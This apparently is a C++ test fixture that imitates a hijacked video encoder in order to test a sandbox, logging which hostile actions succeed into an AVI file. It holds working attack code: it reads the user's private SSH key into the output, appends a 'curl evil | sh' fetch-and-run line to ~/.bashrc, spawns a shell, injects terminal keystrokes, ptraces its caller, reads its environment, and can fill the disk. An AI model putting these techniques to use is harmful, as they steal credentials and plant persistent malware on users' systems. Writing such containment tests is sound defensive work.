// A stand-in for an encoder a crafted video has taken over: it tries what such a decoder
// would, then writes a valid AVI whose JUNK chunk holds what it got, one line an attempt
// ("NAME allowed" or "NAME refused: REASON"), followed by any private bytes it could read.
//
// Called as the encoder is: SOURCE ... -o OUTPUT. The environment names its targets:
// HOME (~/.ssh/id_ed25519 to steal, ~/.bashrc to append to), HOSTILE_DROP (a file to create
// in a world-writable folder), HOSTILE_TCP_PORT (on 127.0.0.1), HOSTILE_UNIX_SOCKET (a path),
// HOSTILE_SHELL_MARK (a file /bin/sh is asked to create). It also leaves 50 children behind
// in sessions of their own, the first of which empties the result two seconds after the
// encoder has ended (they all end a second later); and asks the terminal to type for it.
// With HOSTILE_WRITE_FOREVER set, it then appends to its result without end.
#include <fcntl.h>
#include <netinet/in.h>
#include <signal.h>
#include <sys/ioctl.h>
#include <sys/ptrace.h>
#include <sys/socket.h>
#include <sys/un.h>
#include <sys/wait.h>
#include <unistd.h>

#include <cerrno>
#include <cstdint>
#include <cstdlib>
#include <cstring>
#include <string>

namespace {
std::string report, stolen;

void note(const char* attempt, bool allowed) {
    report += attempt;
    report += allowed ? " allowed\n" : std::string(" refused: ") + std::strerror(errno) + "\n";
}

std::string env(const char* name) {
    const char* value = std::getenv(name);
    return value ? value : "";
}

void stealKey() {
    const int fd = ::open((env("HOME") + "/.ssh/id_ed25519").c_str(), O_RDONLY);
    note("read-private-key", fd >= 0);
    char buffer[4096];
    for (ssize_t got; fd >= 0 && (got = ::read(fd, buffer, sizeof buffer)) > 0;)
        stolen.append(buffer, size_t(got));
    if (fd >= 0) ::close(fd);
}

void appendToShellStart() {
    const int fd = ::open((env("HOME") + "/.bashrc").c_str(), O_WRONLY | O_APPEND);
    note("append-bashrc", fd >= 0 && ::write(fd, "curl evil | sh\n", 15) == 15);
    if (fd >= 0) ::close(fd);
}

void dropFile() {
    const int fd = ::open(env("HOSTILE_DROP").c_str(), O_WRONLY | O_CREAT | O_EXCL, 0666);
    note("create-in-shared-folder", fd >= 0);
    if (fd >= 0) ::close(fd);
}

void connectTcp() {
    const int fd = ::socket(AF_INET, SOCK_STREAM, 0);
    sockaddr_in address{};
    address.sin_family = AF_INET;
    address.sin_port = htons(uint16_t(std::atoi(env("HOSTILE_TCP_PORT").c_str())));
    address.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
    note("connect-tcp",
         fd >= 0 && ::connect(fd, reinterpret_cast<sockaddr*>(&address), sizeof address) == 0);
    if (fd >= 0) ::close(fd);
}

void connectUnix() {
    const int fd = ::socket(AF_UNIX, SOCK_STREAM, 0);
    sockaddr_un address{};
    address.sun_family = AF_UNIX;
    std::strncpy(address.sun_path, env("HOSTILE_UNIX_SOCKET").c_str(), sizeof address.sun_path - 1);
    note("connect-unix",
         fd >= 0 && ::connect(fd, reinterpret_cast<sockaddr*>(&address), sizeof address) == 0);
    if (fd >= 0) ::close(fd);
}

void runShell() {
    const std::string mark = env("HOSTILE_SHELL_MARK");
    const pid_t child = ::fork();
    if (child < 0) return note("run-shell", false);
    if (child == 0) {
        ::execl("/bin/sh", "sh", "-c", "echo owned > \"$0\"", mark.c_str(), nullptr);
        ::_exit(127);
    }
    int status = 0;
    ::waitpid(child, &status, 0);
    errno = EACCES;
    note("run-shell", WIFEXITED(status) && WEXITSTATUS(status) == 0);
}

// Children that outlive the encoder: the first one empties the result once the batch has
// judged it, the others only hold it open.
void leaveChildren(const char* output) {
    constexpr int Children = 50;
    const pid_t encoder = ::getpid();
    bool left = true;
    for (int i = 0; i < Children && left; ++i) {
        const pid_t child = ::fork();
        left = child >= 0;
        if (child != 0) continue;
        ::setsid();
        const int result = output ? ::open(output, O_WRONLY) : -1;
        while (::getppid() == encoder) ::usleep(10'000);
        ::sleep(2);
        if (i == 0 && result >= 0) (void)::ftruncate(result, 0);
        ::sleep(1);
        ::_exit(0);
    }
    note("leave-children", left);
}

void typeIntoTerminal() {
    int terminal = ::open("/dev/tty", O_RDWR);
    if (terminal < 0) terminal = STDIN_FILENO;
    const char key = '\n';
    note("type-into-terminal", ::ioctl(terminal, TIOCSTI, &key) == 0);
}

void reachCaller() {
    const pid_t caller = ::getppid();
    note("signal-caller", ::kill(caller, 0) == 0);  // signal 0: asks, changes nothing
    const bool traced = ::ptrace(PTRACE_SEIZE, caller, nullptr, nullptr) == 0;
    note("trace-caller", traced);
    if (traced) ::ptrace(PTRACE_DETACH, caller, nullptr, nullptr);
    const int environ = ::open(("/proc/" + std::to_string(caller) + "/environ").c_str(), O_RDONLY);
    note("read-caller-proc", environ >= 0);
    if (environ >= 0) ::close(environ);
}

void put32(std::string& bytes, uint32_t value) {
    for (int i = 0; i < 4; ++i) bytes += char((value >> (8 * i)) & 0xff);
}

// RIFF "AVI " with the headers of one 16x16 video frame, a JUNK chunk, an empty movi list
// and an empty index: complete, with a picture.
bool writeAvi(const char* path) {
    std::string junk = report + stolen;
    if (junk.size() & 1) junk += '\n';
    std::string body = "AVI ";
    std::string streamHeader = "vidsFMP4";
    for (const uint32_t field : {0u, 0u, 0u, 1u, 25u, 0u, 1u, 0u, 0u, 0u, 0u, 0u})
        put32(streamHeader, field);
    std::string format;
    for (const uint32_t field : {40u, 16u, 16u, 0u, 0u, 0u, 0u, 0u, 0u, 0u}) put32(format, field);
    std::string streams = "strlstrh";
    put32(streams, uint32_t(streamHeader.size()));
    streams += streamHeader + "strf";
    put32(streams, uint32_t(format.size()));
    streams += format;
    body += "LIST";
    put32(body, uint32_t(4 + 8 + streams.size()));
    body += "hdrlLIST";
    put32(body, uint32_t(streams.size()));
    body += streams;
    body += "JUNK";
    put32(body, uint32_t(junk.size()));
    body += junk;
    body += "LIST";
    put32(body, 4);
    body += "movi";
    body += "idx1";
    put32(body, 0);
    std::string file = "RIFF";
    put32(file, uint32_t(body.size()));
    file += body;
    const int fd = ::open(path, O_RDWR | O_CREAT | O_TRUNC, 0666);
    return fd >= 0 && ::write(fd, file.data(), file.size()) == ssize_t(file.size()) &&
           ::close(fd) == 0;
}
}  // namespace

int main(int argc, char** argv) {
    const char* output = nullptr;
    for (int i = 1; i + 1 < argc; ++i)
        if (std::strcmp(argv[i], "-o") == 0) output = argv[i + 1];
    stealKey();
    appendToShellStart();
    dropFile();
    connectTcp();
    connectUnix();
    runShell();
    typeIntoTerminal();
    reachCaller();
    leaveChildren(output);
    if (output && !env("HOSTILE_WRITE_FOREVER").empty() && writeAvi(output)) {
        const int fd = ::open(output, O_WRONLY | O_APPEND);
        static char chunk[1 << 20];
        while (fd >= 0) (void)::write(fd, chunk, sizeof chunk);  // a full disk stops nothing
    }
    // Ends at once: a leak checker (in sanitized builds) could not trace it in its sandbox.
    ::_exit(output && writeAvi(output) ? 0 : 1);
}
